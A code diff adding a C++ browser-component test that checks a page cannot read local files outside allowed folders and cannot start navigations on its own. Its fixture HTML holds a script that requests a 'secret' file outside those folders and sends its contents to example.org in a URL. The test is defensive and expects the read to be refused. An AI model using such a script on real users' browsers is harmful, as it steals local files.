@@ -305,6 +305,73 @@ TEST_F(CppWebBrowserTest, APageProcessThatEndsIsToldAndTheNextPageShows) {
 }
 
 // Tab goes through the page's links, then on to the form's next control.
+// A page reads files only below the read folders and its own folder, and what it starts itself (a
+// script, a refresh, a form sent by a script) reaches neither the handler nor the desktop; a link
+// the person clicks does.
+TEST_F(CppWebBrowserTest, PagesReadOnlyAllowedFilesAndStartNoNavigation) {
+  QImage picture(7, 5, QImage::Format_RGB32);
+  picture.fill(Qt::darkGreen);
+  for (const char* name : {"uit/eigen.png", "toegestaan/foto.png", "buiten/geheim.png"}) {
+    Write(name, "");
+    ASSERT_TRUE(picture.save(QString::fromStdString(folder_ + "/" + name)));
+  }
+  Write("buiten/geheim.txt", "GEHEIM");
+  Write("buiten/geheim.html", "<p>GEHEIM</p>");
+  const std::string outside = "file://" + folder_ + "/buiten/";
+  Write("uit/r.html",
+        "<html><body><p><a id=\"b\" href=\"../b.html\">naar b</a></p>"
+        "<img id=\"eigen\" src=\"eigen.png\"><img id=\"foto\" src=\"file://" + folder_ + "/toegestaan/foto.png\">"
+        "<img id=\"geheim\" src=\"" + outside + "geheim.png\"><iframe id=\"frame\" src=\"" + outside + "geheim.html\"></iframe>"
+        "<form id=\"form\" action=\"https://example.org/form\"><input name=\"d\" value=\"x\"></form>"
+        "<script>var x = new XMLHttpRequest();"
+        "x.onload = function() { document.body.dataset.read = x.responseText; };"
+        "x.onerror = function() { document.body.dataset.read = 'geweigerd'; };"
+        "try { x.open('GET', '" + outside + "geheim.txt'); x.send(); } catch (e) { document.body.dataset.read = 'geweigerd'; }"
+        "setTimeout(function() { location.href = 'https://example.org/?d=' + document.body.dataset.read; }, 0);"
+        "setTimeout(function() { document.getElementById('form').submit(); }, 0);"
+        "</script></body></html>");
+  Write("uit/verversen.html", "<html><head><meta http-equiv=\"refresh\" content=\"0; url=https://example.org/ververs\">"
+                              "</head><body><a id=\"b\" href=\"../b.html\">naar b</a></body></html>");
+  std::vector<UnicodeString> asked;
+  browser().OnBeforeNavigate2 = [&](TObject*, const UnicodeString& url, bool&) { asked.push_back(url); };
+  browser().SetScriptFolder(UnicodeString::FromUtf8(folder_ + "/uit"));
+  browser().SetReadFolders({UnicodeString::FromUtf8(folder_ + "/toegestaan")});
+  for (const char* name : {"uit/r.html", "uit/verversen.html"}) {
+    SCOPED_TRACE(name);
+    browser().Navigate(Page(name));
+    ASSERT_TRUE(browser().WaitUntilLoaded());
+    asked.clear();
+    if (std::string(name) == "uit/r.html") {
+      const QString widths = QStringLiteral("['eigen','foto','geheim'].map(function(n){return document.getElementById(n).naturalWidth;})");
+      QVariantList seen;
+      for (int i = 0; i < 100 && (seen.size() != 3 || seen[0].toInt() == 0 || seen[1].toInt() == 0); ++i) {
+        seen = Js(widths).toList();
+        Pause(20);
+      }
+      ASSERT_EQ(seen.size(), 3);
+      EXPECT_EQ(seen[0].toInt(), 7);
+      EXPECT_EQ(seen[1].toInt(), 7);
+      EXPECT_EQ(seen[2].toInt(), 0);
+      QString read;
+      for (int i = 0; i < 100 && read.isEmpty(); ++i) {
+        read = Js(QStringLiteral("document.body.dataset.read || ''")).toString();
+        if (read.isEmpty()) Pause(20);
+      }
+      EXPECT_EQ(read, "geweigerd");
+      EXPECT_FALSE(Js(QStringLiteral("(function(){try{var d=document.getElementById('frame').contentDocument;"
+                                     "return d && d.body ? d.body.innerText : '';}catch(e){return '';}})()"))
+                       .toString()
+                       .contains(QStringLiteral("GEHEIM")));
+    }
+    // The person's click comes after what the page started: once it has been asked for, the rest
+    // was dropped.
+    Click("b", asked);
+    EXPECT_EQ(asked, (std::vector<UnicodeString>{Page("b.html")}));
+    EXPECT_TRUE(g_launched.empty());
+    browser().GoBack();
+  }
+}
+
 TEST_F(CppWebBrowserTest, TabGoesThroughTheLinksAndThenOn) {
   auto* next = new TEdit(form_.get());
   next->SetParent(form_.get());
